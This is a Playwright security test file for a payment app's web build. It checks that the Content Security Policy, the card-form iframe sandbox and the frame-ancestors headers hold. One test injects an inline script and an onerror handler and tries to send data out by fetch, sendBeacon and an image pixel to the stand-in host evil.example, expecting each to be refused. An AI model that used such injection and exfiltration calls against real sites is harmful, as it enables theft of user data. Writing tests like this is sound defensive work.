import { readFileSync } from "node:fs";
import { join } from "node:path";
import { headersFor, parseHeadersFile } from "../src/config/host_headers";
import { expectAccessible } from "./accessibility";
import { expect, expectConsoleError, expectFailedRequest, type Page, test } from "./fixtures";
import { PRODUCTION } from "./servers";
import { startSignedIn } from "./signed_in";

// Each policy violation the page reports, recorded from before its first script.
async function recordViolations(page: Page) {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener("securitypolicyviolation", (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
  return () => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
}

/**
 * What a script on the page reaches of the origin's stores, and of the page around it when framed: each
 * one's answer, or the error's name.
 */
function reachOfStores() {
  const attempt = async (probe: () => unknown) => {
    try {
      await probe();
      return "reached";
    } catch (error) {
      return (error as Error).name;
    }
  };
  return (async () => ({
    origin: self.origin,
    ...(window.parent === window ? {} : { page: await attempt(() => window.parent.document.title) }),
    localStorage: await attempt(() => window.localStorage.length),
    sessionStorage: await attempt(() => window.sessionStorage.length),
    cookie: await attempt(() => document.cookie),
    indexedDB: await attempt(
      () =>
        new Promise((resolve, reject) => {
          const request = indexedDB.open("pelruna-secure-storage-keys");
          request.onsuccess = resolve;
          request.onerror = () => reject(request.error);
        }),
    ),
    caches: await attempt(() => caches.keys()),
  }))();
}

const NO_STORE = {
  origin: "null",
  localStorage: "SecurityError",
  sessionStorage: "SecurityError",
  cookie: "SecurityError",
  indexedDB: "SecurityError",
  caches: "SecurityError",
};

const NOT_HERE = "Este formulario solo se abre dentro de la app de Pelruna.";

/**
 * Serves the card page at `url` as a deployment may alter it: naming its vendor's scripts (`vendor`), or
 * from a host that forgot its sandbox (`sandbox: false`), where the page would run with the app's origin.
 */
async function serveCardPage(page: Page, url: string | RegExp, { vendor = "", sandbox = true }) {
  await page.route(url, async (route) => {
    const response = await route.fetch();
    const headers = response.headers();
    if (!sandbox) delete headers["content-security-policy"];
    // The body's length changes with the list.
    delete headers["content-length"];
    const text = await response.text();
    if (vendor !== "" && !text.includes('data-vendor-scripts=""'))
      throw new Error(`${route.request().url()} has no empty list of vendor scripts to fill`);
    const body = text.replace('data-vendor-scripts=""', `data-vendor-scripts="${vendor}"`);
    await route.fulfill({ response, headers, body });
  });
}

test("the page's policy: a start and a log-in on the demo break none of it", async ({ page }) => {
  const violations = await recordViolations(page);
  await page.goto("/");
  await expect(page.getByRole("button", { name: "Crear cuenta" })).toBeVisible();
  await expectAccessible(page, "onboarding under the policy");
  await startSignedIn(page);
  await expectAccessible(page, "home under the policy");
  expect(await violations()).toEqual([]);
});

test("a script in the card form's frame reaches neither the app's page nor its storage", async ({ page }) => {
  expectFailedRequest(page, 401, "/me", "the gallery opens without a session");
  await page.goto("/kit");
  const section = page.getByRole("figure", { name: "Formulario de tarjeta" });
  await section.scrollIntoViewIfNeeded();
  const element = section.locator('iframe[title="Formulario de tarjeta"]');
  await expect(section.frameLocator('iframe[title="Formulario de tarjeta"]').locator("#country")).toHaveText(
    "MX",
  );
  await expectAccessible(page, "card form in its own frame");
  const frame = await (await element.elementHandle())!.contentFrame();

  expect(await frame!.evaluate(reachOfStores)).toEqual({ ...NO_STORE, page: "SecurityError" });

  // The road still works: a card typed in the frame hands back its token.
  const form = section.frameLocator('iframe[title="Formulario de tarjeta"]');
  await form.getByLabel("Número de tarjeta").fill("4242 4242 4242 4242");
  await form.getByLabel("Vencimiento (MM/AA)").fill("12/30");
  await form.getByLabel("CVV").fill("123");
  await form.getByRole("button", { name: "Pagar" }).click();
  await expect(section.getByRole("status", { name: "Respuesta del formulario" })).toHaveText(
    /^onSuccess: ott-demo-…$/,
  );
  await expectAccessible(page, "card form after paying");
});

test("the demo's stand-in card page opened by itself loads nothing, with its sandbox or without", async ({
  page,
  baseURL,
}) => {
  const requested: string[] = [];
  page.on("request", (request) => requested.push(new URL(request.url()).pathname));
  await page.goto("/demo/card-form/card_form.html");
  await expect(page.getByText(NOT_HERE)).toBeVisible();
  expect(await page.evaluate(reachOfStores)).toEqual(NO_STORE);
  await expectAccessible(page, "the demo's stand-in card page opened by itself");

  await serveCardPage(page, "**/demo/card-form/card_form.html", { sandbox: false });
  await page.goto("/demo/card-form/card_form.html");
  await expect(page.getByText(NOT_HERE)).toBeVisible();
  expect(await page.evaluate(() => [self.origin, "pelrunaCardForm" in window])).toEqual([
    new URL(baseURL!).origin,
    false,
  ]);
  expect(requested.filter((path) => path.endsWith("stand_in.js"))).toEqual([]);
  await expectAccessible(page, "the demo's stand-in card page served without its sandbox");
});

// What ships: the production build as the host serves it, with the headers it wrote (`_headers`) and the
// policy in its page. What is left after log-out is held to the README's list on the demo build
// (e2e/kept_on_device.ts): a log-out needs a backend, and the production build has none.
test.describe("the production build", () => {
  test.use({ baseURL: PRODUCTION.url });

  /** The policy the production build wrote: the host's header for the page, and the page's own. */
  const builtPolicy = () => {
    const built = (file: string) => readFileSync(join(PRODUCTION.dir, file), "utf8");
    const meta = /<meta http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(built("index.html"));
    return {
      header: headersFor("/", parseHeadersFile(built("_headers"))).get("content-security-policy"),
      meta: meta?.[1].replaceAll("&#39;", "'"),
    };
  };

  test("the page's policy: a start breaks none of it, an injected inline script never runs and nothing leaves for another host", async ({
    page,
  }) => {
    const violations = await recordViolations(page);
    const answer = await page.goto("/");
    await expect(page.getByRole("button", { name: "Crear cuenta" })).toBeVisible();
    await expectAccessible(page, "onboarding of the production build");
    // The build that ships, under both of its policies: no demo backend's worker started.
    expect({
      header: answer!.headers()["content-security-policy"],
      meta: await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content"),
    }).toEqual(builtPolicy());
    expect(
      await page.evaluate(() => navigator.serviceWorker.getRegistrations().then((all) => all.length)),
    ).toBe(0);
    expect(await violations()).toEqual([]);

    // Markup that reaches the page with a script in it, and a handler attribute: neither runs.
    expectConsoleError(
      page,
      /^Executing inline (script|event handler) violates the following Content Security Policy directive/,
      "the injected script and handler are refused by the policy, which is the point",
    );
    const ran = await page.evaluate(async () => {
      const flags = window as unknown as { injected?: boolean; handler?: boolean };
      const script = document.createElement("script");
      script.textContent = "window.injected = true";
      document.head.append(script);
      const image = document.createElement("div");
      image.innerHTML = '<img src="data:," onerror="window.handler = true">';
      // The inline handler is tried before a listener added after it, so this event means it was refused.
      const failed = new Promise((resolve) => image.querySelector("img")?.addEventListener("error", resolve));
      document.body.append(image);
      await failed;
      image.remove();
      return { injected: flags.injected ?? false, handler: flags.handler ?? false };
    });
    expect(ran).toEqual({ injected: false, handler: false });
    expect((await violations()).some((line) => line.startsWith("script-src"))).toBe(true);

    // What a script that got in could send out, to a host that is not one the app talks to: refused.
    expectConsoleError(
      page,
      /(^|\. )(Connecting to|Loading the image) 'https:\/\/evil\.example\/[^']*' violates the following Content Security Policy directive: "(connect|img)-src |^Fetch API cannot load https:\/\/evil\.example\//,
      "the policy refuses a connection and a picture to a host not on its lists, which is the point",
    );
    const sent = await page.evaluate(async () => {
      const fetched = await fetch("https://evil.example/collect", { method: "POST", body: "x" }).then(
        () => "sent",
        (error: Error) => error.name,
      );
      navigator.sendBeacon("https://evil.example/beacon", "x");
      const picture = await new Promise((resolve) => {
        const image = new Image();
        image.onload = () => resolve("loaded");
        image.onerror = () => resolve("refused");
        image.src = "https://evil.example/pixel.png";
      });
      return { fetched, picture };
    });
    expect(sent).toEqual({ fetched: "TypeError", picture: "refused" });
    await expect
      // Once for each policy: the page's own and the host's header.
      .poll(async () =>
        [...new Set((await violations()).filter((line) => line.includes("evil.example")))].sort(),
      )
      .toEqual([
        "connect-src https://evil.example/beacon",
        "connect-src https://evil.example/collect",
        "img-src https://evil.example/pixel.png",
      ]);
  });

  test("the host's headers: no other origin frames the app, and a card page opened by itself loads nothing and reaches no store", async ({
    page,
    baseURL,
  }) => {
    const app = new URL(baseURL!);
    // The same server under another name is another origin of the same site.
    const other = `${app.protocol}//localhost:${app.port}`;
    await page.route(`${other}/framing.html`, (route) =>
      route.fulfill({
        contentType: "text/html",
        body: `<!doctype html><html lang="es"><title>Otro origen</title><main><h1>Otro origen</h1>
          <iframe title="la app" src="${app.origin}/login"></iframe>
          <iframe title="la página de tarjeta" src="${app.origin}/assets/web/yuno.html"></iframe></main>`,
      }),
    );
    expectConsoleError(
      page,
      /^Framing '[^']+' violates the following Content Security Policy directive: "frame-ancestors '(none|self)'"/,
      "the app and its card page refuse a frame on another origin, which is the point",
    );
    // The browser lets a page of this origin reach the server's loopback address, as it would a public
    // host: each frame is answered, and it is the answer's headers that refuse it.
    await page.context().grantPermissions(["local-network-access"], { origin: other });
    const answered: string[] = [];
    page.on("response", (response) => {
      if (response.request().resourceType() === "document")
        answered.push(`${response.status()} ${response.url()}`);
    });
    await page.goto(`${other}/framing.html`);
    await expect
      .poll(() =>
        page
          .frames()
          .filter((frame) => frame !== page.mainFrame())
          .map((frame) => frame.url()),
      )
      .toEqual(["chrome-error://chromewebdata/", "chrome-error://chromewebdata/"]);
    expect(answered.sort()).toEqual([
      `200 ${app.origin}/assets/web/yuno.html`,
      `200 ${app.origin}/login`,
      `200 ${other}/framing.html`,
    ]);
    await expectAccessible(page, "a page of another origin with both frames refused");

    // The card pages by themselves, naming a vendor's script as a deployment does: no origin, no store, a
    // note and no script of the vendor's.
    const VENDOR = "https://vendor.example/card_form.js";
    await serveCardPage(page, /\/assets\/web\/yuno(_enrollment)?\.html$/, { vendor: VENDOR });
    // A page the test answers has no address of its own, so the browser counts it public; the bridge it
    // loads comes from the server's loopback address, as a real host's would come from its own.
    await page.context().grantPermissions(["local-network-access"]);
    const requested: string[] = [];
    page.on("request", (request) => requested.push(request.url()));
    for (const path of ["/assets/web/yuno.html", "/assets/web/yuno_enrollment.html"]) {
      await page.goto(path);
      await expect(page.getByText(NOT_HERE)).toBeVisible();
      expect(await page.evaluate(reachOfStores)).toEqual(NO_STORE);
      await expectAccessible(page, `card page ${path} opened by itself`);
    }

    // A host that forgot the sandbox: the page would run with the app's origin, so the bridge loads nothing.
    await serveCardPage(page, "**/assets/web/yuno.html", { vendor: VENDOR, sandbox: false });
    await page.goto("/assets/web/yuno.html");
    await expect(page.getByText(NOT_HERE)).toBeVisible();
    expect(await page.evaluate(() => [self.origin, "pelrunaCardForm" in window])).toEqual([
      app.origin,
      false,
    ]);
    expect(requested.filter((url) => url === VENDOR)).toEqual([]);
    await expectAccessible(page, "card page served without its sandbox");
  });
});
